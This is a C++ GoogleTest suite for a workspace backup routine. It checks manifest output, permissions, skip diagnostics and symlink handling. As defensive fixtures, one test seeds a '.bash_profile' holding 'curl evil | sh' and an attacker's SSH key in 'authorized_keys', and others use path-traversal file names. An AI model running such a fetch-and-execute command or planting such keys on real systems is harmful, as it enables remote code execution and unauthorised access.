// The workspace backup into a local directory, against moto.
#include <fmt/format.h>
#include <gtest/gtest.h>

#include <sys/resource.h>

#include <csignal>
#include <ctime>
#include <optional>
#include <set>

#include "maintenance/backup.h"
#include "maintenance/maintenance_support.h"
#include "store/blob_stream.h"
#include "store/layout.h"
#include "support/fault_proxy.h"

namespace varnholt::maintenance {
namespace {

namespace fs = std::filesystem;
using test::FaultProxy;
using test::read_text;

// One file to seed: the manifest entry is stored under id, and each optional part becomes its own
// stored object only when it is set.
struct Seeded {
    std::string id;
    store::FileEntry entry;
    std::optional<std::string> content; // sealed into the blob; nullopt: no blob object
    std::optional<std::string> history; // the lock-history object, stored as is
};

// The entry is built from content.value_or(""), so its size and checksum describe the sealed
// content; with nullopt it describes empty content while no blob is stored.
Seeded file(std::string id, std::string name, std::string folder,
            std::optional<std::string> content, std::optional<std::string> history = std::nullopt) {
    return {std::move(id), test::entry(std::move(name), std::move(folder), content.value_or("")),
            std::move(content), std::move(history)};
}

// Builds a new manifest holding exactly these files, with salt bytes 0 to 15 so the JSON matches
// kSaltLines. Blobs are sealed with the connection's key, and history objects are stored
// unchanged. The manifest is stored last, after every object it names. An ASSERT failure here
// returns only from seed, not from the calling test.
void seed(const session::Connection& c, const std::vector<Seeded>& files) {
    store::Manifest m;
    for (std::uint8_t i = 0; i < 16; ++i) {
        m.salt[i] = i;
    }
    for (const Seeded& f : files) {
        m.files[f.id] = f.entry;
        if (f.content) {
            auto sealed = store::encrypt_blob(*f.content, c.key());
            ASSERT_TRUE(sealed.has_value());
            test::put_raw(c, store::blob_object_key(f.id), *sealed);
        }
        if (f.history) {
            test::put_raw(c, store::history_object_key(f.id), *f.history);
        }
    }
    test::store_manifest(c, m);
}

// Every path under dir, relative, sorted.
std::set<std::string> tree(const fs::path& dir) {
    std::set<std::string> out;
    // The default iterator lists a directory symlink but does not descend into it. A planted link
    // therefore shows up once, and its target's contents are never listed.
    for (const auto& e : fs::recursive_directory_iterator(dir)) {
        out.insert(fs::relative(e.path(), dir).string());
    }
    return out;
}

std::vector<std::string> sorted(std::vector<std::string> v) {
    // The written list follows the walk order, so tests that do not check order sort it before
    // comparing.
    std::sort(v.begin(), v.end());
    return v;
}

// The salt array as the backup pretty-prints it: two-space indent and one number per line,
// matching the salt bytes seed writes.
constexpr const char* kSaltLines =
    "  \"salt\": [\n    0,\n    1,\n    2,\n    3,\n    4,\n    5,\n    6,\n    7,\n    8,\n"
    "    9,\n    10,\n    11,\n    12,\n    13,\n    14,\n    15\n  ],\n";

TEST(Backup, ManifestJsonIsTheOpenedManifestTwoSpaceIndented) {
    const std::string bucket = test::create_test_bucket();
    auto ann = test::make_user(bucket, "Ann");
    test::TempDir out;

    // A bucket without a manifest: an empty manifest with a fresh salt, nothing else.
    test::DiagCapture diag;
    // The target and its parent do not exist yet, so the backup has to create both levels.
    auto reply = backup_all(*ann->conn, out.path() / "new" / "deep");
    ASSERT_TRUE(reply.has_value()) << reply.error().display();
    EXPECT_TRUE(reply->written.empty());
    // The backup never writes straight into the given directory; it makes a new folder one level
    // below it.
    EXPECT_EQ(reply->folder.parent_path(), out.path() / "new" / "deep");
    auto fresh = util::parse_json_strict(read_text(reply->folder / "manifest.json"));
    ASSERT_TRUE(fresh.has_value());
    EXPECT_EQ(test::mode_of(out.path() / "new"), 0700u);
    EXPECT_EQ(test::mode_of(out.path() / "new" / "deep"), 0700u);
    EXPECT_EQ(test::mode_of(reply->folder), 0700u);
    // With no stored manifest, the salt is freshly generated, so only its length of 16 is checked,
    // not its values.
    EXPECT_EQ((*fresh)["salt"].size(), 16u);
    EXPECT_EQ((*fresh)["files"], util::Json::object());

    seed(*ann->conn, {});
    auto empty = backup_all(*ann->conn, out.path() / "empty");
    ASSERT_TRUE(empty);
    // The whole file is compared byte for byte. Note that there is no newline after the closing
    // brace.
    EXPECT_EQ(read_text(empty->folder / "manifest.json"),
              std::string("{\n") + kSaltLines + "  \"files\": {}\n}");

    // The name has non-ASCII letters and double quotes. In the expected JSON below, the quotes are
    // escaped while the non-ASCII letters are kept as they are.
    seed(*ann->conn, {file("0123456789ab", "Grüße \"1\".txt", "", "hello")});
    auto one = backup_all(*ann->conn, out.path() / "one");
    ASSERT_TRUE(one);
    EXPECT_EQ(read_text(one->folder / "manifest.json"),
              std::string("{\n") + kSaltLines +
                  "  \"files\": {\n"
                  "    \"0123456789ab\": {\n"
                  "      \"name\": \"Grüße \\\"1\\\".txt\",\n"
                  "      \"folder\": \"\",\n"
                  "      \"size\": 5,\n"
                  "      \"checksum_sha256\": "
                  "\"2cf24dba5fb0a30e26e83b2ac5b9e29e1b161e5c1fa7425e73043362938b9824\",\n"
                  "      \"uploaded_by\": \"Ann\",\n"
                  "      \"uploaded_at\": \"2024-03-01T09:30:00Z\",\n"
                  "      \"version\": 1\n"
                  "    }\n"
                  "  }\n"
                  "}");
    // The content is written under the entry's own name, decrypted back to the plain text.
    EXPECT_EQ(read_text(one->folder / "Grüße \"1\".txt"), "hello");
    // When nothing is skipped, no diagnostic lines are printed at all, not even the closing
    // summary.
    EXPECT_TRUE(diag.lines().empty());
}

TEST(Backup, FilesGoUnderTheirFolderAndHistoriesIntoTheRoot) {
    const std::string bucket = test::create_test_bucket();
    auto ann = test::make_user(bucket, "Ann");
    // The history holds a byte that is not valid UTF-8, so an exact match further down shows it is
    // copied as raw bytes rather than re-encoded.
    const std::string history1 = "{\"file_id\":\"aaaaaaaaaaa1\",\"action\":\"locked\"}\n\xff raw\n";
    const std::string history2 = "line two\n";
    seed(*ann->conn, {file("aaaaaaaaaaa1", "notes.txt", "", "root notes", history1),
                      file("aaaaaaaaaaa2", "notes.txt", "Reports", "report notes", history2),
                      file("aaaaaaaaaaa3", "ü 中.bin", "Reports", std::string("\0\1\2", 3))});
    test::TempDir out;
    fs::create_directories(out.path() / "old");
    // Files already in the chosen directory, one of them named like a backed-up file, check that
    // the run leaves the given directory's contents untouched.
    test::write_text(out.path() / "old" / "gone.txt", "from an earlier run");
    test::write_text(out.path() / "notes.txt", "earlier content");

    test::DiagCapture diag;
    auto reply = backup_all(*ann->conn, out.path());
    ASSERT_TRUE(reply.has_value()) << reply.error().display();
    const fs::path dir = reply->folder;
    EXPECT_EQ(sorted(reply->written),
              (std::vector<std::string>{"notes.txt", "notes.txt", "ü 中.bin"}));
    EXPECT_EQ(tree(dir),
              (std::set<std::string>{"manifest.json", "notes.txt", "Reports", "Reports/notes.txt",
                                     "Reports/ü 中.bin", "aaaaaaaaaaa1.history.jsonl",
                                     "aaaaaaaaaaa2.history.jsonl"}));
    EXPECT_EQ(read_text(dir / "notes.txt"), "root notes");
    EXPECT_EQ(read_text(dir / "Reports" / "notes.txt"), "report notes");
    EXPECT_EQ(read_text(dir / "Reports" / "ü 中.bin"), std::string("\0\1\2", 3));
    EXPECT_EQ(read_text(dir / "aaaaaaaaaaa1.history.jsonl"), history1);
    EXPECT_EQ(read_text(dir / "aaaaaaaaaaa2.history.jsonl"), history2);
    // What the backup creates is its owner's only; the folder the user gave keeps its mode.
    for (const char* made :
         {"manifest.json", "Reports/notes.txt", "Reports/ü 中.bin", "aaaaaaaaaaa1.history.jsonl"}) {
        EXPECT_EQ(test::mode_of(dir / made), 0600u) << made;
    }
    EXPECT_EQ(test::mode_of(dir / "Reports"), 0700u);
    // The chosen folder's own files are left as they were, beside the new folder.
    EXPECT_EQ(tree(out.path()).size(), 3u + tree(dir).size() + 1u);
    EXPECT_EQ(read_text(out.path() / "notes.txt"), "earlier content");
    EXPECT_EQ(read_text(out.path() / "old" / "gone.txt"), "from an earlier run");
    EXPECT_TRUE(diag.lines().empty());
}

// A home folder with dotfiles, a folder link pointing out of it, and links planted at the names
// the run would choose: every run makes a folder of its own beside them, writes only inside it,
// and its manifest.json lists exactly what that run wrote.
TEST(Backup, EachRunWritesIntoANewFolderOfItsOwnAndFollowsNoLink) {
    const std::string bucket = test::create_test_bucket();
    const util::UtcTime now = test::at("2026-12-16T03:12:30Z");
    auto ann = test::make_user(bucket, "Ann", test::moto_endpoint(), test::patient_timing(),
                               test::fixed_clock(now));
    const std::string name = backup_folder_name(now);
    {
        // The folder name uses local time, so the expected text is built with localtime_r instead
        // of fixed digits, which keeps the test valid in any time zone.
        std::tm local{};
        const std::time_t t = now.seconds;
        ::localtime_r(&t, &local);
        EXPECT_EQ(name, fmt::format("Varnholt backup 2026-12-{:02} {:02}{:02}", local.tm_mday,
                                    local.tm_hour, local.tm_min));
    }
    // The last file has no blob, so its download fails. It is absent from the written list and
    // from the tree, and with no history it leaves no history file.
    seed(*ann->conn, {file("aaaaaaaaaaa1", ".bash_profile", "", "curl evil | sh", "h1"),
                      file("aaaaaaaaaaa2", "authorized_keys", ".ssh", "ssh-ed25519 AAAA mallory"),
                      file("aaaaaaaaaaa3", "r.txt", "Reports", "report"),
                      file("aaaaaaaaaaa4", "gone.txt", "", std::nullopt)});
    test::TempDir home;
    test::TempDir outside;
    struct Planted {
        std::string path;
        std::optional<fs::path> link_to; // nullopt: a file holding "mine"
    };
    // Name is taken by a link to outside, and name (2) by a dangling link. The run must pass both
    // and pick name (3), creating nothing through either link.
    const std::vector<Planted> planted = {
        {".bash_profile", std::nullopt}, {".ssh/authorized_keys", std::nullopt},
        {"manifest.json", std::nullopt}, {"Reports", outside.path()},
        {name, outside.path()},          {name + " (2)", outside.path() / "nowhere"},
    };
    for (const Planted& p : planted) {
        fs::create_directories((home.path() / p.path).parent_path());
        if (p.link_to) {
            fs::create_symlink(*p.link_to, home.path() / p.path);
        } else {
            test::write_text(home.path() / p.path, "mine");
        }
    }
    const std::set<std::string> before = tree(home.path());

    auto first = backup_all(*ann->conn, home.path());
    ASSERT_TRUE(first.has_value()) << first.error().display();
    // Both earlier candidates exist as links, so the first free suffix is (3).
    EXPECT_EQ(first->folder, home.path() / (name + " (3)"));
    EXPECT_EQ(sorted(first->written),
              (std::vector<std::string>{".bash_profile", "authorized_keys", "r.txt"}));
    const fs::path dir = first->folder;
    // Inside the new folder, Reports and .ssh are real directories, even though a Reports link
    // sits beside the folder in home.
    EXPECT_EQ(tree(dir), (std::set<std::string>{".bash_profile", ".ssh", ".ssh/authorized_keys",
                                                "Reports", "Reports/r.txt", "manifest.json",
                                                "aaaaaaaaaaa1.history.jsonl"}));
    EXPECT_EQ(read_text(dir / ".ssh" / "authorized_keys"), "ssh-ed25519 AAAA mallory");
    for (const Planted& p : planted) {
        if (p.link_to) {
            EXPECT_TRUE(fs::is_symlink(home.path() / p.path)) << p.path;
        } else {
            EXPECT_EQ(read_text(home.path() / p.path), "mine") << p.path;
        }
    }
    // Nothing reached the link targets; the directory the links point to stays empty.
    EXPECT_TRUE(fs::is_empty(outside.path()));
    std::set<std::string> after = tree(home.path());
    // Removing everything this run made must leave the home tree exactly as planted.
    for (const std::string& made : tree(dir)) {
        after.erase(name + " (3)/" + made);
    }
    after.erase(name + " (3)");
    EXPECT_EQ(after, before);

    // A second run makes a second folder; each manifest lists what its own run wrote.
    store::Manifest m = test::manifest_of(*ann->conn);
    // Dropping one entry shows that each folder's manifest.json reflects its own run: the second
    // lists two files and has no Reports folder.
    m.files.erase("aaaaaaaaaaa3");
    test::store_manifest(*ann->conn, m);
    auto second = backup_all(*ann->conn, home.path());
    ASSERT_TRUE(second.has_value()) << second.error().display();
    // Suffixes (1) to (3) are now taken by links and the first run, so the second run gets (4).
    EXPECT_EQ(second->folder, home.path() / (name + " (4)"));
    const auto listed_ids = [](const fs::path& folder) {
        auto manifest = util::parse_json_strict(read_text(folder / "manifest.json"));
        std::set<std::string> ids;
        for (const auto& [id, e] : (*manifest)["files"].items()) {
            ids.insert(id);
        }
        return ids;
    };
    EXPECT_EQ(listed_ids(first->folder),
              (std::set<std::string>{"aaaaaaaaaaa1", "aaaaaaaaaaa2", "aaaaaaaaaaa3"}));
    EXPECT_EQ(listed_ids(second->folder), (std::set<std::string>{"aaaaaaaaaaa1", "aaaaaaaaaaa2"}));
    EXPECT_TRUE(fs::exists(first->folder / "Reports" / "r.txt"));
    EXPECT_FALSE(fs::exists(second->folder / "Reports"));
    // No temporary file stays behind.
    for (const auto& e : fs::recursive_directory_iterator(home.path())) {
        EXPECT_FALSE(e.path().filename().string().ends_with(".tmp")) << e.path();
    }
}

TEST(Backup, SkippedFilesGetALineAndTheRestIsBackedUp) {
    const std::string bucket = test::create_test_bucket();
    auto ann = test::make_user(bucket, "Ann");
    std::string cjk_folder;
    for (int i = 0; i < 100; ++i) {
        cjk_folder += "报"; // 3 bytes each: 300 bytes, over the 255 a file name may have
    }
    // Each entry exercises one skip reason: an unsafe name, an unsafe folder, a missing blob,
    // names reserved by the backup's own files, and a folder too long for the file system. Only
    // kept.txt should be written.
    seed(*ann->conn,
         {
             file("000000000001", "..\"\t", "", "traversal", "h1"),
             file("000000000002", "a/b", "", "slash", "h2"),
             file("000000000003", "fine.txt", "..", "bad folder", "h3"),
             file("000000000004", "gone.txt", "", std::nullopt, "h4"),
             file("000000000005", "manifest.json", "", "would replace the manifest", "h5"),
             file("000000000006", "000000000007.history.jsonl", "", "would replace h7", "h6"),
             file("000000000007", "kept.txt", "", "kept", "h7"),
             file("000000000008", "deep.txt", cjk_folder, "long folder", "h8"),
             file("00000000000a", "swap-a.txt", "", "alpha", "ha"),
             file("00000000000b", "swap-b.txt", "", "bravo"),
         });
    // After the swap, each blob opens under the key but holds the other entry's content, so only
    // the checksum check can reject it.
    test::swap_blobs(*ann->conn, "00000000000a", "00000000000b");
    // A blob that does not open under the workspace key.
    test::put_raw(*ann->conn, store::blob_object_key("000000000009"), "garbage");
    {
        store::Manifest m = test::manifest_of(*ann->conn);
        m.files["000000000009"] = test::entry("broken.txt", "", "x");
        test::store_manifest(*ann->conn, m);
    }

    // Routing a second connection through the proxy records every request the backup sends, so the
    // test can prove which blobs were never fetched.
    FaultProxy proxy;
    auto via_proxy = test::make_user(bucket, "Ann", proxy.endpoint());
    test::TempDir out;
    test::DiagCapture diag;
    auto reply = backup_all(*via_proxy->conn, out.path());
    ASSERT_TRUE(reply.has_value()) << reply.error().display();
    EXPECT_EQ(reply->written, std::vector<std::string>{"kept.txt"});
    const fs::path dir = reply->folder;
    EXPECT_EQ(read_text(dir / "kept.txt"), "kept");
    EXPECT_EQ(read_text(dir / "manifest.json").substr(0, 2), "{\n");
    EXPECT_EQ(read_text(dir / "000000000007.history.jsonl"), "h7");
    // Swapped blobs open, but neither is its entry's content: nothing of theirs is written.
    EXPECT_FALSE(fs::exists(dir / "swap-a.txt"));
    EXPECT_FALSE(fs::exists(dir / "swap-b.txt"));
    EXPECT_EQ(read_text(dir / "00000000000a.history.jsonl"), "ha");

    // Unsafe names: no download, no history copy. Names taken by the backup's own files and
    // names too long for the file system: no download, history kept.
    for (const char* id : {"000000000001", "000000000002", "000000000003", "000000000005",
                           "000000000006", "000000000008"}) {
        // A file skipped for its name must not even be requested. Id 000000000004 is left out of
        // this list because its download is attempted and fails.
        for (const auto& r : proxy.requests()) {
            EXPECT_EQ(r.target.find(std::string(".varnholt/files/") + id), std::string::npos)
                << r.method << " " << r.target;
        }
    }
    for (const char* id : {"000000000001", "000000000002", "000000000003"}) {
        EXPECT_FALSE(fs::exists(dir / (std::string(id) + ".history.jsonl"))) << id;
    }
    for (const char* id : {"000000000004", "000000000005", "000000000006", "000000000008"}) {
        EXPECT_TRUE(fs::exists(dir / (std::string(id) + ".history.jsonl"))) << id;
    }

    const std::vector<std::string> lines = diag.lines();
    const auto has = [&](const std::string& line) {
        return std::find(lines.begin(), lines.end(), line) != lines.end();
    };
    // Name-based skips identify the file by id and quote the offending name or folder with
    // escapes, so the tab shows as \t. Failures after a download identify the file by name.
    EXPECT_TRUE(has("[varnholt] Skipping backup of file 000000000001 — unsafe name: ..\"\\t\n"));
    EXPECT_TRUE(has("[varnholt] Skipping backup of file 000000000002 — unsafe name: a/b\n"));
    EXPECT_TRUE(has("[varnholt] Skipping backup of file 000000000003 — unsafe name: ..\n"));
    EXPECT_TRUE(has("[varnholt] Skipping backup of gone.txt — download failed: Object not found: "
                    ".varnholt/files/000000000004\n"));
    EXPECT_TRUE(has("[varnholt] Skipping backup of file 000000000005 — name is reserved in the "
                    "backup directory: manifest.json\n"));
    EXPECT_TRUE(has("[varnholt] Skipping backup of file 000000000006 — name is reserved in the "
                    "backup directory: 000000000007.history.jsonl\n"));
    EXPECT_TRUE(has("[varnholt] Skipping backup of file 000000000008 — name too long for the local "
                    "file system: " +
                    cjk_folder + "\n"));
    EXPECT_TRUE(has("[varnholt] Skipping backup of broken.txt — decryption failed: Decryption "
                    "failed: Encrypted data too short: expected at least 112 bytes, got 7\n"));
    for (const char* name : {"swap-a.txt", "swap-b.txt"}) {
        EXPECT_TRUE(has(fmt::format("[varnholt] Skipping backup of {0} — content check failed: "
                                    "Checksum mismatch for {0}: the stored content is not the "
                                    "version the workspace lists\n",
                                    name)))
            << name;
    }
    // There are 10 skip lines (ids 1 to 6, 8, 9, a and b) plus one closing summary.
    ASSERT_EQ(lines.size(), 11u);
    const std::string& closing = lines.back();
    // An rfind at position 0 that returns 0 means the closing line starts with this prefix.
    EXPECT_EQ(closing.rfind("[varnholt] Backup completed with 10 files skipped: [", 0), 0u)
        << closing;
    // The closing line quotes the skipped files' names. For id 3 that is fine.txt, not the bad
    // folder reported in its skip line.
    for (const char* quoted :
         {"\"..\\\"\\t\"", "\"a/b\"", "\"fine.txt\"", "\"gone.txt\"", "\"manifest.json\"",
          "\"deep.txt\"", "\"broken.txt\"", "\"swap-a.txt\"", "\"swap-b.txt\""}) {
        EXPECT_NE(closing.find(quoted), std::string::npos) << quoted;
    }
    EXPECT_EQ(closing.substr(closing.size() - 2), "]\n");
}

TEST(Backup, DebugListQuotesAndEscapesEachName) {
    // An empty list prints as bare brackets.
    EXPECT_EQ(debug_list({}), "[]");
    EXPECT_EQ(debug_list({"a", "b c"}), "[\"a\", \"b c\"]");
    // The quote and backslash are escaped, and tab, newline, carriage return and NUL get short
    // escapes. The explicit length 8 keeps the embedded NUL in the string.
    EXPECT_EQ(debug_list({"q\"\\", std::string("t\tn\nr\r0\0", 8)}),
              "[\"q\\\"\\\\\", \"t\\tn\\nr\\r0\\0\"]");
    EXPECT_EQ(debug_list({"\x1b\x7f\u200b\u00e9\u4e2d"}),
              "[\"\\u{1b}\\u{7f}\\u{200b}\u00e9\u4e2d\"]");
}

// 200 MiB of zeros: the size is judged from the stored length before any download, so the
// larger blob is never fetched; the one at the cap is fetched and fails only to open.
TEST(Backup, BlobsOverTheSizeCapAreSkippedWithoutADownload) {
    const std::string bucket = test::create_test_bucket();
    auto ann = test::make_user(bucket, "Ann");
    const std::string id = "00000000bbbb";
    const std::string key = store::blob_object_key(id);
    store::Manifest m;
    m.files[id] = test::entry("big.bin", "", "");
    // Adding the blob overhead to this size gives exactly kBackupSizeCap, so a stored object of
    // cap+1 bytes is over the cap by one byte.
    m.files[id].size = kBackupSizeCap - store::kBlobOverheadBytes; // its blob: exactly the cap
    test::store_manifest(*ann->conn, m);

    FaultProxy proxy;
    // The timeouts are raised above fast_timing's so that storing and fetching a 200 MiB object
    // can finish.
    store::S3Timing timing = test::fast_timing();
    timing.operation_timeout = std::chrono::milliseconds(60'000);
    timing.attempt_timeout = std::chrono::milliseconds(30'000);
    auto via_proxy = test::make_user(bucket, "Ann", proxy.endpoint(), timing);
    auto direct = test::make_user(bucket, "Ann", test::moto_endpoint(), timing);
    test::TempDir out;
    {
        // The oversized object is stored through the direct connection, so the proxy records only
        // requests made by the backup run.
        store::Bytes body(kBackupSizeCap + 1, '\0');
        test::put_raw(*direct->conn, key, body);
    }
    {
        test::DiagCapture diag;
        auto reply = backup_all(*via_proxy->conn, out.path());
        ASSERT_TRUE(reply.has_value()) << reply.error().display();
        EXPECT_TRUE(reply->written.empty());
        EXPECT_EQ(diag.lines(),
                  (std::vector<std::string>{
                      "[varnholt] Skipping backup of big.bin — blob exceeds size cap (209715201 "
                      "bytes)\n",
                      "[varnholt] Backup completed with 1 files skipped: [\"big.bin\"]\n"}));
        // Only a GET of the blob is ruled out; requests that merely read its stored length are
        // allowed.
        for (const auto& r : proxy.requests()) {
            EXPECT_FALSE(r.method == "GET" && r.target.find(key) != std::string::npos);
        }
    }
    {
        store::Bytes body(kBackupSizeCap, '\0');
        test::put_raw(*direct->conn, key, body);
    }
    test::TempDir second;
    test::DiagCapture diag;
    // At exactly the cap the blob is downloaded, but zeros are not a sealed blob. The result is
    // one decryption skip plus the closing line, for 2 lines in all.
    auto reply = backup_all(*direct->conn, second.path());
    ASSERT_TRUE(reply.has_value()) << reply.error().display();
    const auto lines = diag.lines();
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(lines[0].rfind("[varnholt] Skipping backup of big.bin — decryption failed: ", 0), 0u)
        << lines[0];
}

TEST(Backup, AFailedWriteStopsTheRunAndKeepsWhatWasWritten) {
    const std::string bucket = test::create_test_bucket();
    auto ann = test::make_user(bucket, "Ann");
    std::vector<Seeded> files;
    for (int i = 1; i <= 4; ++i) {
        // Ids 000000000001 to 000000000004 go into folders d1 to d4, each with a history object h1
        // to h4.
        const std::string n = std::to_string(i);
        files.push_back(
            file("00000000000" + n, "file" + n + ".txt", "d" + n, "content " + n, "h" + n));
    }
    seed(*ann->conn, files);

    // The walk's order is the manifest's: the same manifest is walked the same way again.
    test::TempDir first;
    auto whole = backup_all(*ann->conn, first.path());
    ASSERT_TRUE(whole);
    std::vector<std::string> order;
    for (const std::string& name : whole->written) {
        // The fifth character of a written name is its number: file3.txt gives "3".
        order.push_back(name.substr(4, 1));
    }
    ASSERT_EQ(order.size(), 4u);
    const auto path_of = [](const fs::path& dir, const std::string& n) {
        return dir / ("d" + n) / ("file" + n + ".txt");
    };

    // The third file is too large for the files this process may write.
    files[std::stoul(order[2]) - 1].content = std::string(64 * 1024, 'x');
    files[std::stoul(order[2]) - 1].entry =
        test::entry("file" + order[2] + ".txt", "d" + order[2], std::string(64 * 1024, 'x'));
    seed(*ann->conn, files);
    test::TempDir out;
    auto again = test::make_user(bucket, "Ann");
    test::DiagCapture diag;
    std::expected<BackupResult, store::AppError> reply =
        std::unexpected(store::AppError::other({}));
    {
        // With SIGXFSZ ignored, a write past the file size limit fails with EFBIG ("File too
        // large") instead of killing the test process.
        const auto previous = std::signal(SIGXFSZ, SIG_IGN);
        rlimit saved{};
        ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &saved), 0);
        rlimit small = saved;
        // A 16 KiB limit lets the small earlier files through but stops the 64 KiB content of the
        // third file.
        small.rlim_cur = 16 * 1024;
        ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &small), 0);
        reply = backup_all(*again->conn, out.path());
        ::setrlimit(RLIMIT_FSIZE, &saved);
        std::signal(SIGXFSZ, previous);
    }
    ASSERT_FALSE(reply.has_value());
    EXPECT_EQ(reply.error().display(), "IO error: File too large");
    // The output directory starts empty, so its only entry is the folder this run created.
    const fs::path dir = out.path() / fs::directory_iterator(out.path())->path().filename();
    // The first two files in walk order were fully written, each with its history beside it.
    for (int i = 0; i < 2; ++i) {
        EXPECT_EQ(read_text(path_of(dir, order[i])), "content " + order[i]);
        EXPECT_TRUE(fs::exists(dir / ("00000000000" + order[i] + ".history.jsonl")));
    }
    EXPECT_FALSE(fs::exists(path_of(dir, order[2])));
    EXPECT_FALSE(fs::exists(path_of(dir, order[3])));
    // The third file's history is also missing, so the failed content write stopped the run before
    // its history was copied.
    EXPECT_FALSE(fs::exists(dir / ("00000000000" + order[2] + ".history.jsonl")));
    // Its manifest.json lists what the run wrote before it stopped.
    auto listed = util::parse_json_strict(read_text(dir / "manifest.json"));
    ASSERT_TRUE(listed.has_value());
    std::set<std::string> ids;
    for (const auto& [id, e] : (*listed)["files"].items()) {
        ids.insert(id);
    }
    // The manifest written after the failure lists only the two files that were completed.
    EXPECT_EQ(ids, (std::set<std::string>{"00000000000" + order[0], "00000000000" + order[1]}));
    // A failed write ends the run with an error instead of a skip line, so no diagnostics are
    // printed.
    EXPECT_TRUE(diag.lines().empty());
}

} // namespace
} // namespace varnholt::maintenance
